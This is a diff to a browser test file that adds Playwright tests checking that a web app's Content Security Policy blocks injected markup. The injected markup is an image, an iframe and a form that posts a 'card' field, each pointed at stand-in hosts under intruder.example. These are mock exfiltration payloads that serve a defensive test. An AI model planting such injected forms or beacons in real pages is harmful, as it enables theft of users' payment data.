@@ -113,3 +113,51 @@ test('the inline handler had its event: only the policy kept it from running', a
   await takeUntil(cspViolations, /^script-src-attr blocked/);
   expect(await page.evaluate(() => (window as Injected).qoInjected)).toBeUndefined();
 });
+
+/** Puts markup into the running page and sends the form in it, as a script of the page would. */
+function injectAndSend({ html, mark }: { html: string; mark: string }): void {
+  const holder = document.createElement('div');
+  holder.setAttribute(mark, '');
+  holder.append(document.createRange().createContextualFragment(html));
+  document.body.append(holder);
+  holder.querySelector('form')?.requestSubmit();
+}
+
+const OUTSIDE_HOSTS = [
+  ['a picture', 'img-src', '<img src="https://pictures.intruder.example/pixel.png" alt="">'],
+  [
+    'a page in a frame',
+    'frame-src',
+    '<iframe src="https://pages.intruder.example/" title="Intruder"></iframe>',
+  ],
+  [
+    'a form',
+    'form-action',
+    '<form action="https://forms.intruder.example/" method="post"><input name="card"></form>',
+  ],
+] as const;
+
+for (const [name, directive, html] of OUTSIDE_HOSTS) {
+  test(`${name} of a host the app does not use is refused`, async ({ page, cspViolations }) => {
+    await page.goto('/');
+    await expect(page.locator('page-user-country-qo')).toBeVisible();
+
+    await page.evaluate(injectAndSend, { html, mark: INJECTED });
+
+    // The browser reports it twice, as a violation event and as a console line.
+    const taken: string[] = [];
+    await expect
+      .poll(() => {
+        taken.push(...cspViolations.take());
+        const event = taken.some((line) => line.startsWith(`${directive} blocked`));
+        return event && taken.some((line) => line.startsWith('console '));
+      })
+      .toBe(true);
+    for (const line of taken) {
+      expect(line).toContain(directive);
+    }
+    // The app stays (a locator would wait for the navigation the refused form began).
+    const appShown = () => document.querySelector('page-user-country-qo') !== null;
+    expect(await page.evaluate(appShown)).toBe(true);
+  });
+}
